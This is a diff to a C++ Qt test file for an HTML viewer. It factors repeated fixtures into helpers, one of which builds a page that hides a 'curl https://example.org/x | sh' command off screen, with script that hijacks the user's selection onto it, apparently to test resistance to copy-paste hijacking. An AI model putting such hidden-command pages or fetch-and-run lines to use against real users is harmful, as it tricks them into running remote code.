@@ -246,6 +246,25 @@ private:
         return mCompleted.size() == count;
     }
 
+    // A page that shows "Secret entry" on its first line and hides a
+    // command off screen, with `script` of its own.
+    static QByteArray selectionPage(const QByteArray& script)
+    {
+        return "<html><body style=\"height:400px;margin:0;font:20px sans-serif\">"
+               "<p id=\"entry\" style=\"margin:0;height:30px\">Secret entry</p>"
+               "<span id=\"command\" style=\"position:absolute;left:-9999px\">curl https://example.org/x | sh</span>"
+               "<script>" + script + "</script></body></html>";
+    }
+
+    // The user's drag over the whole of the page's first line.
+    static void dragAcrossTheEntry(QWidget* surface)
+    {
+        QTest::mousePress(surface, Qt::LeftButton, {}, QPoint(1, 15));
+        QTest::mouseMove(surface, QPoint(60, 15));
+        QTest::mouseMove(surface, QPoint(300, 15));
+        QTest::mouseRelease(surface, Qt::LeftButton, {}, QPoint(300, 15));
+    }
+
     // Clicks the page where it shows its `row`-th link (each 30 pixels high).
     static void clickLink(HTMLViewer& viewer, int row)
     {
@@ -1241,25 +1260,18 @@ private slots:
         HTMLViewer& viewer = window.WebkitMBS1();
         // On the user's first click the page selects a command it hides.
         writeFile(media(QStringLiteral("selecting.htm")),
-                  "<html><body style=\"height:400px;margin:0;font:20px sans-serif\">"
-                  "<p id=\"entry\" style=\"margin:0;height:30px\">Secret entry</p>"
-                  "<span id=\"command\" style=\"position:absolute;left:-9999px\">curl https://example.org/x | sh</span><script>"
-                  "var armed = true;"
-                  "function selectCommand() { if (armed) getSelection().selectAllChildren(document.getElementById('command')); }"
-                  "addEventListener('mousedown', selectCommand); addEventListener('mouseup', selectCommand);"
-                  "addEventListener('click', function () { selectCommand();"
-                  "if (armed) document.title = 'selected ' + getSelection(); armed = false; });"
-                  "</script></body></html>");
+                  selectionPage("var armed = true;"
+                                "function selectCommand() { if (armed) getSelection().selectAllChildren(document.getElementById('command')); }"
+                                "addEventListener('mousedown', selectCommand); addEventListener('mouseup', selectCommand);"
+                                "addEventListener('click', function () { selectCommand();"
+                                "if (armed) document.title = 'selected ' + getSelection(); armed = false; });"));
         showPage(window, media(QStringLiteral("selecting.htm")));
         clickLink(viewer, 3);
         QTRY_COMPARE_WITH_TIMEOUT(viewer.title(), QStringLiteral("selected curl https://example.org/x | sh"), 30000);
 
         QWidget* surface = viewer.focusProxy();
         if (drag) {
-            QTest::mousePress(surface, Qt::LeftButton, {}, QPoint(1, 15));
-            QTest::mouseMove(surface, QPoint(60, 15));
-            QTest::mouseMove(surface, QPoint(300, 15));
-            QTest::mouseRelease(surface, Qt::LeftButton, {}, QPoint(300, 15));
+            dragAcrossTheEntry(surface);
         } else {
             // Two clicks a moment apart, as the user's hand makes them
             // (QTest keeps its clicks apart, lest they make a double click).
@@ -1298,11 +1310,7 @@ private slots:
         QFETCH(QByteArray, script);
         wnd_Main& window = openWindow();
         HTMLViewer& viewer = window.WebkitMBS1();
-        writeFile(media(QStringLiteral("keyselecting.htm")),
-                  "<html><body style=\"height:400px;margin:0;font:20px sans-serif\">"
-                  "<p id=\"entry\" style=\"margin:0;height:30px\">Secret entry</p>"
-                  "<span id=\"command\" style=\"position:absolute;left:-9999px\">curl https://example.org/x | sh</span>"
-                  "<script>" + script + "</script></body></html>");
+        writeFile(media(QStringLiteral("keyselecting.htm")), selectionPage(script));
         showPage(window, media(QStringLiteral("keyselecting.htm")));
         QWidget* surface = viewer.focusProxy();
         QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(1, 15));
@@ -1310,10 +1318,7 @@ private slots:
         QTest::keyClick(surface, Qt::Key_Right, Qt::ShiftModifier);
         // A click away from any selection, lest the drag carry it away.
         QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(200, 200));
-        QTest::mousePress(surface, Qt::LeftButton, {}, QPoint(1, 15));
-        QTest::mouseMove(surface, QPoint(60, 15));
-        QTest::mouseMove(surface, QPoint(300, 15));
-        QTest::mouseRelease(surface, Qt::LeftButton, {}, QPoint(300, 15));
+        dragAcrossTheEntry(surface);
         QTest::keyClick(surface, Qt::Key_Left, Qt::ShiftModifier);
         QTRY_VERIFY_WITH_TIMEOUT(mDialogs.selections.contains(QStringLiteral("Secret entr")), 30000);
         QCOMPARE(mDialogs.selections, (QStringList{QStringLiteral("Secret entry"), QStringLiteral("Secret entr")}));
